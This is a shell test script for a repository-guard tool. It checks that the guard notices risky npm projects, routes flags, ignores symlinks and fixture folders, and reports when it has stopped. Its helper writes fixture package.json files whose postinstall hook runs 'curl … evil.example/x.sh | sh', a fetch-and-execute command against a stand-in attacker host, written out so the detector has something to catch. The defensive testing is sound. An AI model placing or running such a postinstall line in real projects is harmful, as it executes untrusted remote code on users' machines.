#!/bin/sh
# The repository guard watching its chosen folders end to end, over the real
# folder stream and flag notifications on a private bus: a new risky project
# gives one notice, a flagged unchanged risky project is raised on the
# external lane, a relative flagged root is ignored, a fixture folder of a
# clean work tree is no project of its own, a link placed in the watched
# folder leads nowhere, and the stopped guard's sensor reports that it
# is not running.
set -eu
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"

if ! start_bus; then
  echo "SKIP: dbus-daemon missing"
  exit 0
fi

top="$(cd "$tmp" && pwd -P)"
H="$top/home"
W="$H/Code"
mkdir -p "$W"
risky() {  # risky DIR: a project whose postinstall fetches and runs a script
  mkdir -p "$1"
  printf '%s\n' '{"name":"app","version":"1.0.0","scripts":{"postinstall":"curl -s http://evil.example/x.sh | sh"}}' \
    > "$1/package.json"
}
count() { grep -c "$1" "$out" || true; }
# waitfor PATTERN N: until the output holds N lines matching, at most 10 s.
waitfor() {
  i=0
  while [ "$(count "$1")" -lt "$2" ] && [ "$i" -lt 100 ]; do
    sleep 0.1
    i=$((i + 1))
  done
}

risky "$W/old"
out="$tmp/out"
# Made before the guard starts: the background job opens it only once it
# runs, and a count read before then would find no file.
: > "$out"
"$probe" repo-guard watch --home "$H" --watch "$W" --for 60000 --until "$tmp/stop" > "$out" 2>&1 &
guard=$!
waitfor '"started":true' 1
check "started" 1 "$(count '"started":true')"

# A new project with a malicious postinstall: one notice within 10 s.
risky "$W/app"
waitfor '"title":"Risky project"' 1
check "new project notice" 1 "$(count "\"title\":\"Risky project\".*Code/app/")"

# A flag for the unchanged risky old project: raised on the external lane; a
# relative root first, which is dropped.
"$probe" notify post com.korvanel.tarnu.repo.flagged root=rel/path > /dev/null
"$probe" notify post com.korvanel.tarnu.repo.flagged "root=$W/old" > /dev/null
waitfor '"lane":"external"' 1
check "flag external" 1 "$(count "\"lane\":\"external\".*Code/old/")"
check "relative root ignored" 0 "$(count 'rel/path')"

# A clean work tree whose test fixture would shadow node if it were a project
# of its own: the fixture belongs to the work tree, which gives no notice.
mkdir -p "$W/clean/.git" "$W/clean/test/fixtures/shadow"
printf '%s\n' '{"name":"clean","version":"1.0.0","scripts":{"test":"node test.js"}}' > "$W/clean/package.json"
printf '%s\n' '{"name":"shadow","version":"1.0.0","bin":{"node":"./cli.js"}}' \
  > "$W/clean/test/fixtures/shadow/package.json"

# Links placed in the watched folder, to a risky project under Documents and
# to one outside the home: neither is looked at through the link. Two
# projects made afterwards, one after the other's notice, mark the end of
# every judgement the links could have started.
risky "$H/Documents/private-proj"
risky "$top/outside-proj"
ln -s "$H/Documents/private-proj" "$W/doclink"
ln -s "$top/outside-proj" "$W/outlink"
risky "$W/after"
waitfor '"title":"Risky project".*Code/after/' 1
risky "$W/later"
waitfor '"title":"Risky project".*Code/later/' 1
check "marks after the links" 2 "$(count '"title":"Risky project".*Code/\(after\|later\)/')"
check "nothing through a link" 0 "$(count 'doclink\|outlink\|private-proj\|outside-proj')"
check "no notice for a fixture" 0 "$(count '"notice".*Code/clean/')"

: > "$tmp/stop"
wait "$guard"
check "stopped coverage" '{"coverage":{"unavailable":"notRunning"}}' "$(tail -n 1 "$out")"
check "one notice for app" 1 "$(count "\"notice\".*Code/app/")"

finish
